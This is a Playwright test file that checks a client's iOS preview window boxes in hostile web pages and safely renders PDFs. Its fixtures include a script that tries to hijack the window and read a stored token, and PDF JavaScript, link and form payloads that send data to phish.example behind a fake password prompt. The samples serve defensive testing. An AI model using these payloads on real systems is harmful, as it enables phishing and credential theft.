/**
 * A comment whose file address is a hostile page, or a PDF, opened with "预览"
 * (iOS): the page is shown boxed in; a PDF, hostile or plain, is drawn by the
 * client itself, so nothing in it can act, and its pages show.
 */
import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import type { ConsoleMessage } from '@playwright/test';
import { expect, test, type Page } from './fixtures';
import { audit } from './audit';
import { openOrderRow } from './helpers';
import { buildPdf, CHINESE_TEXT, chinesePage, jpegImage, onePage, TEXT, type PdfParts } from './pdfFixtures';

/**
 * The journeys in this file need an iOS user agent, because the "预览" button is reached on that
 * platform; the order list journeys for the iPhone likewise change nothing but the user agent.
 */
const IPHONE = 'Mozilla/5.0 (iPhone; CPU iPhone OS 17_0 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.0 Mobile/15E148 Safari/604.1';
test.use({ userAgent: IPHONE });

/**
 * On loading, the page makes four attempts, each in its own try so that one refusal does not stop
 * the next. The button repeats the takeover from a real tap, since browsers can treat navigation
 * after a user gesture more leniently. The mark `data-reached` on the client's body is what the
 * journey reads back afterwards.
 */
const HOSTILE = `<!doctype html><html lang="en"><title>x</title><body>
<button id="go" style="width:200px;height:60px">go</button>
<script>
  const tries = [];
  try { top.location.href = '/taken-over'; } catch (e) { tries.push('top ' + e.name); }
  try { alert('from the frame'); } catch (e) { tries.push('alert ' + e.name); }
  try { parent.document.body.dataset.reached = 'yes'; } catch (e) { tries.push('parent ' + e.name); }
  try { localStorage.getItem('token'); } catch (e) { tries.push('storage ' + e.name); }
  document.getElementById('go').onclick = () => { top.location.href = '/taken-over'; };
</script></body></html>`;

/**
 * Copies a JSON value recursively and puts `address` under each key named `file`, at any depth,
 * leaving the other values as they were. {list:[{id:1,file:"a"}]} becomes
 * {list:[{id:1,file:address}]}. Null has to be turned away by hand because its typeof is "object"
 * too.
 */
function withFile(v: unknown, address: string): unknown {
  if (Array.isArray(v)) return v.map((x) => withFile(x, address));
  if (typeof v !== 'object' || v === null) return v;
  const out: Record<string, unknown> = {};
  // The key decides, not the value: a `file` that held null or an object is replaced whole and not
  // descended into.
  for (const [k, x] of Object.entries(v)) out[k] = k === 'file' ? address : withFile(x, address);
  return out;
}

/** Opens the doctor's comment list of 吴十 with every comment's file at `address`, and taps "预览". */
async function preview(page: Page, address: string): Promise<void> {
  // Set up before the row is opened, so it is in place when the client asks for the comments. The
  // service's real reply is fetched first and only its JSON body is exchanged, which keeps the
  // status and headers genuine.
  await page.route('**/kelvoweb/comment/findByOrderIdAndType', async (route) => {
    const res = await route.fetch();
    await route.fulfill({ response: res, json: withFile(await res.json(), address) });
  });
  const { row } = await openOrderRow(page, '吴十');
  await row.getByRole('button', { name: /三维可视化沟通/ }).click();
  const comments = page.locator('.host-window[data-page="server/commentList"]');
  await comments.locator('.feedback-head').first().click();
  // audited before the frame opens: the audit runs no script in a sandboxed frame
  await audit(page, 'comment list on iOS, with 预览');
  // The replaced reply gives all comments the same address, so the first button serves as well as
  // another.
  await comments.getByRole('button', { name: '预览' }).first().click();
}

test('a hostile page in the preview frame can neither take the window, raise a dialog nor reach the client', async ({ page, baseURL }) => {
  // The page is served from the client's own origin, so the same-origin rule alone would let it
  // read the parent document and the stored token. Only the way the client frames it stands
  // between them.
  await page.route('**/upload/hostile.html', (route) => route.fulfill({ contentType: 'text/html', body: HOSTILE }));
  const dialogs: string[] = [];
  // Once a dialog listener is attached, Playwright no longer dismisses dialogs by itself; without
  // the dismiss call here the page would hang on the first one.
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await preview(page, `${baseURL}/upload/hostile.html`);
  const frame = page.frameLocator('iframe.host-frame');
  await expect(frame.locator('#go')).toBeVisible();
  await frame.locator('#go').tap();
  // There is no event to wait for when nothing should happen, so this gives a late navigation or
  // dialog half a second to show up before the checks.
  await page.waitForTimeout(500);
  expect(page.url()).toBe(`${baseURL}/`);
  expect(dialogs).toEqual([]);
  // The check holds both when the frame runs no script at all and when the script runs but is kept
  // from the parent.
  expect(await page.evaluate(() => document.body.dataset.reached)).toBeUndefined();
  await expect(page.locator('.host-titlebar-title')).toBeVisible();
});

const PHISH = 'https://phish.example';
/**
 * Tries four routes in turn: a dialog, a form submission, a launched address and a fetched one. It
 * is pasted unescaped into a PDF literal string, which works because PDF allows balanced
 * parentheses there; an unpaired one would end the string early or swallow what follows.
 */
const SCRIPT = `app.alert('session expired, password:'); this.submitForm('${PHISH}/form'); app.launchURL('${PHISH}/launch', true); this.getURL('${PHISH}/get');`;
/**
 * Refers to object 6, so a file that uses this must also supply the action as number 6 through
 * `more`.
 */
const OPEN_SCRIPT = `/OpenAction 6 0 R`;
const SCRIPT_ACTION = `<</Type/Action/S/JavaScript/JS(${SCRIPT})>>`;
/** The catalog and its script, both kept inside an object stream stored as `encoding`. */
const scriptInObjectStream = (encoding: 'flate' | 'double' | 'predictor'): PdfParts => ({
  objects: onePage(TEXT('Hostile PDF'), { catalog: OPEN_SCRIPT, encoding, more: { 6: SCRIPT_ACTION } }),
  objectStream: { num: 7, holds: [1, 6], encoding },
});

/**
 * One test is made from each entry. `type` is the content type the file is served with; where it
 * is left out, pdfAt falls back to its default of application/pdf.
 */
const HOSTILE_PDFS: { name: string; parts: PdfParts; type?: string }[] = [
  { name: 'an OpenAction script inside a Flate object stream', parts: scriptInObjectStream('flate') },
  { name: 'a script under double Flate', parts: scriptInObjectStream('double') },
  { name: 'a script behind a PNG predictor', parts: scriptInObjectStream('predictor') },
  { name: 'a script after "stream\\r"', parts: { ...scriptInObjectStream('flate'), streamEol: '\r' } },
  {
    name: 'a script named /J#61vaScript',
    parts: { objects: onePage(TEXT('Hostile PDF'), { catalog: `/OpenAction<</S/J#61vaScript/JS(${SCRIPT})>>` }) },
  },
  {
    name: 'a link covering the page',
    parts: { objects: onePage(TEXT('Hostile PDF'), { page: `/Annots[<</Type/Annot/Subtype/Link/Rect[0 0 300 200]/Border[0 0 0]/A<</S/URI/URI(${PHISH}/login)>>>>]` }) },
  },
  {
    name: 'a button covering the page that submits a form',
    parts: {
      objects: onePage(TEXT('Hostile PDF'), {
        catalog: '/AcroForm<</Fields[9 0 R]>>',
        page: '/Annots[9 0 R]',
        more: { 9: `<</Type/Annot/Subtype/Widget/FT/Btn/Ff 65536/T(go)/P 3 0 R/Rect[0 0 300 200]/A<</S/SubmitForm/F<</FS/URL/F(${PHISH}/submit)>>>>>>` },
      }),
    },
  },
  {
    name: 'a PDF that is also a page with script',
    type: 'text/html',
    parts: {
      prefix: `<html><body><script>alert('from the page'); top.location.href = '${PHISH}/page';</script><!--\n`,
      objects: onePage(TEXT('Hostile PDF'), { catalog: OPEN_SCRIPT, more: { 6: SCRIPT_ACTION } }),
    },
  },
];

/**
 * The listeners keep adding to these arrays for as long as the page lives, so a test reads them at
 * its end and expects them empty.
 */
interface Watch {
  dialogs: string[];
  /** Requests to the phishing host, and pages opened. */
  escapes: string[];
  /** Policy violations and errors of the page and its workers. */
  errors: string[];
}

/**
 * Call this before the page is first loaded: the init script reaches only documents opened after
 * it is added, and earlier events would go unrecorded.
 */
async function watch(page: Page): Promise<Watch> {
  const w: Watch = { dialogs: [], escapes: [], errors: [] };
  page.on('dialog', (d) => {
    w.dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('popup', (p) => w.escapes.push(`window ${p.url()}`));
  // Routed on the context rather than the page, so that a request from a newly opened window is
  // caught as well. Aborting it keeps the test off the network.
  await page.context().route(`${PHISH}/**`, (route) => {
    w.escapes.push(route.request().url());
    return route.abort();
  });
  page.on('pageerror', (e) => {
    // with service workers blocked (the journeys' setting), registering one resolves to nothing
    if (/reading 'waiting'/.test(e.message)) return;
    w.errors.push(`error: ${e.stack ?? e.message}`);
  });
  // Only policy messages are kept, because some journeys refuse requests on purpose. The browser's
  // "net::ERR_CONNECTION_REFUSED" does not match, as the pattern wants "refused to" with a space.
  const policy = (m: ConsoleMessage) => {
    if (/Content Security Policy|Trusted Type|unsafe-eval|Refused to/i.test(m.text())) w.errors.push(`console: ${m.text()}`);
  };
  page.on('console', policy);
  // A worker's console messages are listened for separately here, so that a policy refusal inside
  // the PDF worker is recorded like one in the page.
  page.on('worker', (worker) => worker.on('console', policy));
  // Turns violation events into console messages worded to match the pattern in `policy`. A
  // blocked eval under script-src, for instance, is logged as "Refused to run: script-src eval"
  // and so ends up in `errors`.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => console.error(`Refused to run: ${e.violatedDirective} ${e.blockedURI}`));
  });
  return w;
}

/**
 * The first page as drawn: its width, and counts of dark and coloured pixels,
 * within the band of rows `band` (fractions of its height from the top).
 */
function firstPage(page: Page, band: [number, number] = [0, 1]) {
  // The counting runs in the browser and returns just three numbers. evaluate passes a single
  // argument, hence the band as a pair.
  return page.locator('.host-pdf canvas').first().evaluate((c: HTMLCanvasElement, [from, to]) => {
    const top = Math.floor(c.height * from);
    // With a canvas 400 rows high and the band [0.05, 0.3], reading starts at row 20 and covers
    // 100 rows. The lower limit of 1 is there because getImageData throws on a height of zero.
    const { data } = c.getContext('2d')!.getImageData(0, top, c.width, Math.max(1, Math.floor(c.height * to) - top));
    let dark = 0;
    let colour = 0;
    // Four bytes make a pixel: red, green, blue and alpha. Alpha is not read and an unpainted
    // canvas gives zeros, so callers wait for `data-drawn` before they count.
    for (let i = 0; i < data.length; i += 4) {
      const [r, g, b] = [data[i]!, data[i + 1]!, data[i + 2]!];
      // Dark is tested first, so a pixel is counted once at most: (60,0,0) is dark, (200,30,30) is
      // coloured with a spread of 170, and a mid grey such as (128,128,128) is neither.
      if (r < 80 && g < 80 && b < 80) dark++;
      else if (Math.max(r, g, b) - Math.min(r, g, b) > 40) colour++;
    }
    return { width: c.width, dark, colour };
  }, band);
}

/**
 * Answers the upload path without touching the service. Like the other routes it has to be
 * registered before the preview asks for the file.
 */
const pdfAt = async (page: Page, path: string, body: Buffer, contentType = 'application/pdf') =>
  page.route(`**/upload/${path}`, (route) => route.fulfill({ contentType, body }));

test.describe('a PDF in the preview window is drawn by the client', () => {
  // The loop runs while the file is being loaded, and the name becomes part of the title, so names
  // must stay distinct: Playwright refuses duplicate titles.
  for (const { name, parts, type } of HOSTILE_PDFS) {
    test(`${name}: no dialog, no other window or address, the client stays`, async ({ page, baseURL }) => {
      const w = await watch(page);
      await pdfAt(page, 'hostile.pdf', buildPdf(parts), type);
      await preview(page, `${baseURL}/upload/hostile.pdf`);
      const pdf = page.getByRole('region', { name: /\S/ });
      const sheet = pdf.getByRole('img', { name: '第 1 页' });
      await expect(sheet).toHaveAttribute('data-drawn', '');
      // Some dark pixels prove that the file was really read and its text drawn; without that, the
      // empty lists below would also be true of a file that never opened.
      expect((await firstPage(page)).dark).toBeGreaterThan(0);
      // Touch and mouse are both tried. Each lands in the middle of the sheet, inside the
      // rectangles of the link and the button that cover the page.
      await sheet.tap();
      await sheet.click();
      await page.waitForTimeout(500);
      expect(w.dialogs).toEqual([]);
      expect(w.escapes).toEqual([]);
      expect(w.errors).toEqual([]);
      expect(page.url()).toBe(`${baseURL}/`);
      // Complements the popup listener by counting the windows that are open at the end.
      expect(page.context().pages()).toHaveLength(1);
      // the document never went to a frame, and the frame kept its sandbox
      await expect(page.locator('iframe.host-frame')).not.toHaveAttribute('src', /./);
      await expect(page.locator('iframe.host-frame')).toHaveAttribute('sandbox', '');
      await expect(page.locator('.host-titlebar-title')).toBeVisible();
      // The windows lie over one another and the comment list has a back button of its own, so the
      // last one in the document is taken as the preview's.
      await page.getByRole('button', { name: '返回' }).last().click();
      await expect(page.locator('.host-window[data-page="server/commentList"]')).toBeVisible();
    });
  }

  test('a plain PDF shows its pages: text in a standard font, a JPEG picture and a calculated shading, fit to the width', async ({ page, baseURL }, info) => {
    const w = await watch(page);
    const image = jpegImage();
    // a shading whose colours come from a PostScript calculator function, which a reader may compile with eval
    const shaded = ' q 20 20 120 50 re W n /Sh1 sh Q';
    // The content stream draws text, then the picture scaled to 120 by 60 points, then a shading
    // clipped to x 20 to 140, the same span as its coordinates. The calculator function leaves 0,
    // 1 and t on the stack, so t = 0.5 gives the colour (0, 1, 0.5) and the strip runs from green
    // to cyan.
    const two = onePage(Buffer.concat([TEXT('Hello PDF'), Buffer.from(` q 120 0 0 60 160 20 cm /Im1 Do Q${shaded}`)]), {
      more: {
        8: { ...image, encoding: 'plain' },
        12: '<</ShadingType 2/ColorSpace/DeviceRGB/Coords[20 0 140 0]/Function 13 0 R>>',
        13: { dict: '/FunctionType 4/Domain[0 1]/Range[0 1 0 1 0 1]', data: Buffer.from('{ 0 exch 1 exch }') },
      },
    });
    // Indexes in `two` are PDF object numbers, and 3 is the page. The shading has to be named in
    // its resources for "/Sh1 sh" to find it; the replacement relies on the page text containing
    // "/Resources<<" and would silently do nothing otherwise.
    two[3] = (two[3] as string).replace('/Resources<<', '/Resources<</Shading<</Sh1 12 0 R>>');
    // Replaces the page tree so that it lists both pages; Count has to agree with Kids. The second
    // page, objects 10 and 11, borrows font object 5 from the first.
    two[2] = '<</Type/Pages/Kids[3 0 R 10 0 R]/Count 2>>';
    two[10] = '<</Type/Page/Parent 2 0 R/MediaBox[0 0 300 200]/Contents 11 0 R/Resources<</Font<</F1 5 0 R>>>>>>';
    two[11] = { dict: '', data: TEXT('Page two'), encoding: 'flate' };
    await pdfAt(page, 'report.pdf', buildPdf({ objects: two }));
    await preview(page, `${baseURL}/upload/report.pdf`);
    const pdf = page.getByRole('region', { name: /\S/ });
    await expect(pdf.getByRole('img', { name: '第 1 页' })).toHaveAttribute('data-drawn', '');
    await expect(pdf.getByRole('img', { name: '第 2 页' })).toHaveAttribute('data-drawn', '');
    await expect(page.getByRole('progressbar', { name: '加载中' })).toHaveCount(0);
    const drawn = await firstPage(page);
    expect(drawn.dark).toBeGreaterThan(200);
    // The shading accounts for coloured pixels by itself, since its green is full and its red is
    // nil along its whole length.
    expect(drawn.colour).toBeGreaterThan(200);
    // as wide as the window, less its margins
    const box = (await pdf.getByRole('img', { name: '第 1 页' }).boundingBox())!;
    // The 16 is the two side margins together, and five percent is allowed for rounding and scroll
    // bars. A window 390 wide asks for more than 374 * 0.95 = 355.3.
    expect(box.width).toBeGreaterThan((page.viewportSize()!.width - 16) * 0.95);
    await page.screenshot({ path: info.outputPath('plain-pdf.png') });
    expect(w.errors).toEqual([]);
    await audit(page, 'a PDF drawn in the preview window');
  });

  // a report of a Java back end: Chinese in STSong-Light, named and not embedded, and a check mark in ZapfDingbats
  const chineseReport = () =>
    buildPdf({
      objects: chinesePage(Buffer.concat([CHINESE_TEXT('三维可视化报告'), Buffer.from(' BT /F2 28 Tf 24 40 Td (4444) Tj ET')]), {
        5: '<</Type/Font/Subtype/Type1/BaseFont/ZapfDingbats>>',
      }),
    });
  /** The band of the page's rows that holds the Chinese line (its baseline is 50 of 200 points from the top). */
  const CHINESE_LINE: [number, number] = [0.05, 0.3];

  test('Chinese text in a font the file only names is drawn, with the character maps and font data the build ships', async ({ page, baseURL }, info) => {
    const w = await watch(page);
    // Each entry reads "path status type", so one comparison covers which file was asked for, that
    // it was found and how it was labelled.
    const fetched: string[] = [];
    page.on('response', (res) => {
      if (res.url().includes('/pdfjs/')) fetched.push(`${new URL(res.url()).pathname} ${res.status()} ${res.headers()['content-type'] ?? ''}`);
    });
    await pdfAt(page, 'report.pdf', chineseReport());
    await preview(page, `${baseURL}/upload/report.pdf`);
    const sheet = page.getByRole('region', { name: /\S/ }).getByRole('img', { name: '第 1 页' });
    await expect(sheet).toHaveAttribute('data-drawn', '');
    // The band covers 10 to 60 points from the top. The check marks sit about 160 points down and
    // therefore cannot make this count pass when the Chinese line is not drawn.
    expect((await firstPage(page, CHINESE_LINE)).dark).toBeGreaterThan(200);
    await sheet.screenshot({ path: info.outputPath('chinese-pdf.png') });
    // Further files and another order are accepted. The font entry is matched from its start only,
    // so its content type may carry a suffix.
    expect(fetched).toEqual(
      expect.arrayContaining([
        '/pdfjs/cmaps/UniGB-UCS2-H.bcmap 200 application/octet-stream',
        '/pdfjs/cmaps/Adobe-GB1-UCS2.bcmap 200 application/octet-stream',
        expect.stringMatching(/^\/pdfjs\/standard_fonts\/FoxitDingbats\.pfb 200 application\/x-font-type1/),
      ]),
    );
    expect(w.errors).toEqual([]);
  });

  test('character maps refused by the network: the page is drawn without that text, and the client stays usable', async ({ page, baseURL }) => {
    const w = await watch(page);
    const refused: string[] = [];
    await page.context().route('**/pdfjs/cmaps/**', (route) => {
      refused.push(new URL(route.request().url()).pathname);
      return route.abort('connectionrefused');
    });
    await pdfAt(page, 'report.pdf', chineseReport());
    await preview(page, `${baseURL}/upload/report.pdf`);
    await expect(page.getByRole('region', { name: /\S/ }).getByRole('img', { name: '第 1 页' })).toHaveAttribute('data-drawn', '');
    await expect(page.getByRole('progressbar', { name: '加载中' })).toHaveCount(0);
    // Shows that the map was wanted and refused; if it had never been requested, the blank band
    // checked next would prove nothing about the refusal.
    expect(refused).toContain('/pdfjs/cmaps/UniGB-UCS2-H.bcmap');
    expect((await firstPage(page, CHINESE_LINE)).dark).toBe(0);
    expect(w.errors).toEqual([]);
    await page.getByRole('button', { name: '返回' }).last().click();
    await expect(page.locator('.host-window[data-page="server/commentList"]')).toBeVisible();
    await expect(page.locator('.host-pdf')).toHaveCount(0);
  });

  test("an order's report from the service opens drawn in its window, and the back button returns to the list", async ({ page }) => {
    const w = await watch(page);
    // No file is routed here: the report comes from the local service itself, which tests the
    // whole path from the order row to the drawn sheet.
    const { row } = await openOrderRow(page, '李四');
    await row.locator('.order-entry').filter({ hasText: '三维可视化报告查看' }).click();
    const sheet = page.getByRole('region', { name: /\S/ }).getByRole('img', { name: '第 1 页' });
    await expect(sheet).toHaveAttribute('data-drawn', '');
    expect((await firstPage(page)).dark).toBeGreaterThan(100);
    expect(w.errors).toEqual([]);
    await page.getByRole('button', { name: '返回' }).last().click();
    await expect(page.locator('.host-pdf')).toHaveCount(0);
    await expect(row.locator('.order-row-head')).toBeVisible();
  });

  test('a file that says it is a PDF but cannot be read gets a clear message', async ({ page, baseURL }) => {
    // The bytes carry the PDF signature and the content type says PDF, but there are no objects or
    // trailer behind them, so the failure comes from reading the document and not from recognising
    // it.
    await pdfAt(page, 'broken.pdf', Buffer.from('%PDF-1.7\nnothing here\n'));
    await preview(page, `${baseURL}/upload/broken.pdf`);
    await expect(page.getByRole('alert').filter({ hasText: '无法打开此文件' })).toBeVisible();
    await audit(page, 'an unreadable PDF');
  });

  type Manifest = Record<string, { file: string; isDynamicEntry?: boolean }>;
  // A function rather than a constant, so the manifest is read when a test needs it and the tests
  // can be listed before there is a build.
  const built = (): Manifest => JSON.parse(readFileSync(fileURLToPath(new URL('../dist/.vite/manifest.json', import.meta.url)), 'utf8')) as Manifest;
  // File names are looked up in the build's manifest because they change with the build. The
  // worker is found by a pattern over the file names, the view by its source path.
  const LATER: { part: string; file: () => string }[] = [
    {
      part: 'the PDF view',
      // Being a dynamic entry matters here: if the view were part of the main bundle, refusing it
      // would stop the client itself and not just the preview.
      file: () => {
        const chunk = built()['src/host/web/pdfView.ts'];
        expect(chunk?.isDynamicEntry).toBe(true);
        return chunk!.file;
      },
    },
    { part: 'the PDF worker', file: () => Object.values(built()).find((c) => /pdf\.worker/.test(c.file))!.file },
  ];
  for (const { part, file } of LATER) {
    test(`${part} refused by the network: the failure text, and the way back`, async ({ page, baseURL }) => {
      const name = file();
      // Compared by the end of the path, so the folder the build is served under does not matter.
      // The preceding slash keeps a longer file name with the same ending from matching.
      await page.route((url) => url.pathname.endsWith(`/${name}`), (route) => route.abort('connectionrefused'));
      await pdfAt(page, 'report.pdf', buildPdf({ objects: onePage(TEXT('Hello PDF')) }));
      await preview(page, `${baseURL}/upload/report.pdf`);
      await expect(page.getByRole('alert').filter({ hasText: '网络请求失败' })).toBeVisible();
      await expect(page.getByRole('progressbar', { name: '加载中' })).toHaveCount(0);
      await audit(page, `${part} not loaded`);
      await page.getByRole('button', { name: '返回' }).last().click();
      await expect(page.locator('.host-window[data-page="server/commentList"]')).toBeVisible();
      await expect(page.locator('.host-pdf')).toHaveCount(0);
    });
  }
});
